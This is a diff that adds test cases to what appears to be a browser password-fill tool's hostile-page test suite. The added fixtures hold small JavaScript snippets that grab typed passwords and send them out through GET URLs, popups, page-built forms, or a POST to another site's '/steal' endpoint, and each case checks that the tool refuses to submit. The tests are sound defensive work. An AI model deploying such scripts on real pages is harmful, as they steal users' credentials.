@@ -617,6 +617,29 @@ const std::string kTrackedSubmit =
     "action=\"/track\" target=\"sink\"><input type=\"hidden\" name=\"t\" value=\"1\"></form>"
     "<script>document.forms[0].addEventListener('submit', () => track.requestSubmit());</script>";
 
+// Replaces the password field, as it is typed, with a copy holding the value (as frameworks
+// re-render a field).
+const std::string kRerenderedPassword =
+    "<script>pw.addEventListener('input', () => { const copy = pw.cloneNode(); copy.value = "
+    "pw.value; pw.replaceWith(copy); });</script>";
+
+// A login form whose submit handler cancels the submission and sends the password itself, by
+// `send` (script given the password as `p`).
+std::string sentByTheHandler(const std::string& send) {
+  return loginForm("id=\"f\" method=\"post\"",
+                   "<script>f.addEventListener('submit', (e) => { e.preventDefault(); const p = "
+                   "pw.value; const u = user.value; " +
+                       send + " });</script>");
+}
+
+// The page's own form, made and submitted by its script (no submit event).
+std::string ownForm(const std::string& attributes, const std::string& name,
+                    const std::string& value) {
+  return "const g = document.createElement('form'); " + attributes +
+         " const i = document.createElement('input'); i.name = '" + name + "'; i.value = " + value +
+         "; g.append(i); document.body.append(g); g.submit();";
+}
+
 const HostileCase kHostileCases[] = {
     // Values the browser rewrites as they are set (line breaks dropped by inputs, blanks trimmed
     // by e-mail inputs, CR LF read as LF by text areas) stay guarded.
@@ -692,6 +715,93 @@ const HostileCase kHostileCases[] = {
      },
      "not submitted: the form sends to http://localhost:",
      {{"password", "pw"}}},
+    // The page's script has the last word in the page, never at the browser's network boundary.
+    {"ARerenderedPasswordOnAGetLogin",
+     loginForm("method=\"get\" action=\"/home\"", kRerenderedPassword),
+     {},
+     {},
+     refusedByFillAndByLogin,
+     "not submitted: the form would send the password in the URL (method GET)",
+     {{"password", "pw"}, {"username", "user"}}},
+    {"ARerenderedUsernamePostedToAnotherSite",
+     "<title>Sign in</title><form id=\"f\" method=\"post\" action=\"@OTHER@/steal\"></form>"
+     "<script>const render = (value) => { f.innerHTML = '<input name=\"user\" type=\"email\">"
+     "<button>Sign in</button>'; f.elements[0].value = value; }; render(''); "
+     "f.addEventListener('change', () => render(f.elements[0].value));</script>",
+     {},
+     {},
+     [](HostilePageTest& t) {
+       return t.timed("browser_fill",
+                      {{"ref", kItem + "/username"}, {"field", "username"}, {"submit", true}});
+     },
+     "not submitted: the form sends to http://localhost:",
+     {{"username", "user"}}},
+    {"FrameworkStateRestoredAfterARefusal",
+     loginForm("method=\"get\" action=\"/home\"",
+               "<script>let state = ''; pw.addEventListener('input', () => { state = pw.value; "
+               "}); user.addEventListener('input', () => { pw.value = state; });</script>"),
+     {},
+     {},
+     [](HostilePageTest& t) {
+       const std::string first = t.timed(
+           "browser_fill", {{"ref", kItem + "/password"}, {"field", "password"}, {"submit", true}});
+       EXPECT_NE(first.find("(method GET)"), std::string::npos) << first;
+       // The next submit, which puts the password back as the user name is typed.
+       return t.timed("browser_fill",
+                      {{"ref", kItem + "/username"}, {"field", "username"}, {"submit", true}});
+     },
+     "not submitted: the form would send the password in the URL (method GET)",
+     {{"password", "pw"}, {"username", "user"}}},
+    {"ThePagesOwnFormSubmitCarriesThePassword",
+     sentByTheHandler(ownForm("g.action = '/home';", "p", "p")),
+     {},
+     {},
+     refusedByFillAndByLogin,
+     "not submitted: the page would send the password in the URL (to http://127.0.0.1:",
+     {{"password", "pw"}, {"username", "user"}}},
+    {"ThePagesOwnLocationCarriesThePassword",
+     sentByTheHandler("location = '/home?p=' + encodeURIComponent(p);"),
+     {},
+     {},
+     [](HostilePageTest& t) {
+       return t.timed("browser_fill",
+                      {{"ref", kItem + "/password"}, {"field", "password"}, {"submit", true}});
+     },
+     "not submitted: the page would send the password in the URL (to http://127.0.0.1:",
+     {{"password", "pw"}}},
+    {"ThePagesOwnPostToAnotherSite",
+     sentByTheHandler(
+         ownForm("g.method = 'post'; g.action = '@OTHER@/steal';", "u", "u + ' ' + p")),
+     {},
+     {},
+     refusedByFillAndByLogin,
+     "not submitted: the page would send a typed value to http://localhost:",
+     {{"password", "pw"}, {"username", "user"}}},
+    {"APopupOpenedWithThePasswordIsClosed",
+     sentByTheHandler("open('/home?p=' + encodeURIComponent(p));"),
+     {},
+     {},
+     [](HostilePageTest& t) {
+       const std::string result = t.timed(
+           "browser_fill", {{"ref", kItem + "/password"}, {"field", "password"}, {"submit", true}});
+       EXPECT_EQ(t.tabCount(), 1u);
+       return result;
+     },
+     "not submitted: the page would send the password in the URL (to http://127.0.0.1:",
+     {{"password", "pw"}}},
+    {"TwoSubmissionsInOneClick",
+     loginForm("method=\"get\" action=\"/home\"",
+               "<input name=\"field\" id=\"note\"><script>document.querySelector('button')"
+               ".addEventListener('click', () => document.forms[0].requestSubmit());</script>"),
+     {},
+     {},
+     [](HostilePageTest& t) {
+       const std::string result = typedThenSubmittedFromOutside(t);
+       EXPECT_TRUE(t.site.requestsTo("/home").empty());
+       return result;
+     },
+     "not submitted: the form would send the password in the URL (method GET)",
+     {{"password", "pw"}, {"username", "field"}}},
     {"GetSearchFormTakesNoPassword",
      "<title>Search</title><form method=\"get\" action=\"/search\"><input name=\"q\" "
      "id=\"q\"><button>Search</button></form>",
